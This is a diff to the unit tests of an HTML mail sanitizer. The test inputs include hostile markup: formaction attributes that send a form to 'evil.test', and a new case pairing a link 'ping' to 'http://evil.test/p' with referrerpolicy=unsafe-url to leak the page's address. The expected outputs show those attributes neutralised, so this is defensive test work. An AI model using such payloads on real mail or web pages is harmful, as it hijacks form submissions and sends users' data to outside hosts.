@@ -79,7 +79,8 @@ TEST(HtmlSanitizeHostile, LinksGetTargetAndRelWhateverTheirSpelling) {
 }
 
 // Attributes that send a form (the front end's, around the mail) somewhere
-// else or tie an element to it from outside lose their names.
+// else or tie an element to it from outside lose their names, and so do
+// those that send the page's address elsewhere.
 TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
     const Case cases[] = {
         {"<button formaction=\"http://evil.test/steal\" formmethod=get>Go</button>",
@@ -88,6 +89,9 @@ TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
          "<input type=submit xxxx=mainform xxxxxxxxxx=_top xxxxxxxxxxx=text/plain xxxxxxxxxxxxxx>"},
         {"<input\nFormAction=//evil.test/ value=x>", "<input\nxxxxxxxxxx=//evil.test/ value=x>"},
         {"<input name=\"form\" formatted=1 value=\"formaction\">", nullptr},
+        // nor does a link or image send the page's address elsewhere
+        {"<img src=x referrerpolicy=unsafe-url><a href=y ping=\"http://evil.test/p\">z</a>",
+         "<img src=x xxxxxxxxxxxxxx=unsafe-url><a" REL " href=y xxxx=\"http://evil.test/p\">z</a>"},
     };
     ExpectAll(std::begin(cases), std::end(cases));
 }
@@ -120,7 +124,7 @@ TEST(HtmlSanitizeHostile, NothingLeftOpenAtTheEnd) {
         {"<title>t", "<title>t</title>"},
         {"<xmp>x", "<xmp>x</xmp>"},
         {"<style>p{}", "<style>p{}</style>"},
-        {"<noscript><b>x", "<noscript><b>x</noscript>"},
+        {"<noscript><b>x", "<noscript><b>x</b></noscript>"},
         {"<noembed>x", "<noembed>x</noembed>"},
         {"<style>p{}</style", "<style>p{}</style>"},
         {"<a href=x>link", "<a" REL " href=x>link</a>"},
@@ -128,6 +132,8 @@ TEST(HtmlSanitizeHostile, NothingLeftOpenAtTheEnd) {
         {"<noscript><a href=x>in</noscript>", "<noscript><a" REL " href=x>in</a></noscript>"},
         {"<select><option>x", "<select><option>x</select>"},
         {"<template><p>x", "<template><p>x</template>"},
+        // formatting elements come back after the block that holds the mail
+        {"<font style=\"display:none\"><b>hidden<i>x</b>", "<font style=\"display:none\"><b>hidden<i>x</b></i></font>"},
         {"<plaintext>rest", "           rest"},
         {"<a href=x>1</a><a href=y>2", "<a" REL " href=x>1</a><a" REL " href=y>2</a>"},
         {"<a href=x>1<a href=y>2", "<a" REL " href=x>1<a" REL " href=y>2</a>"},
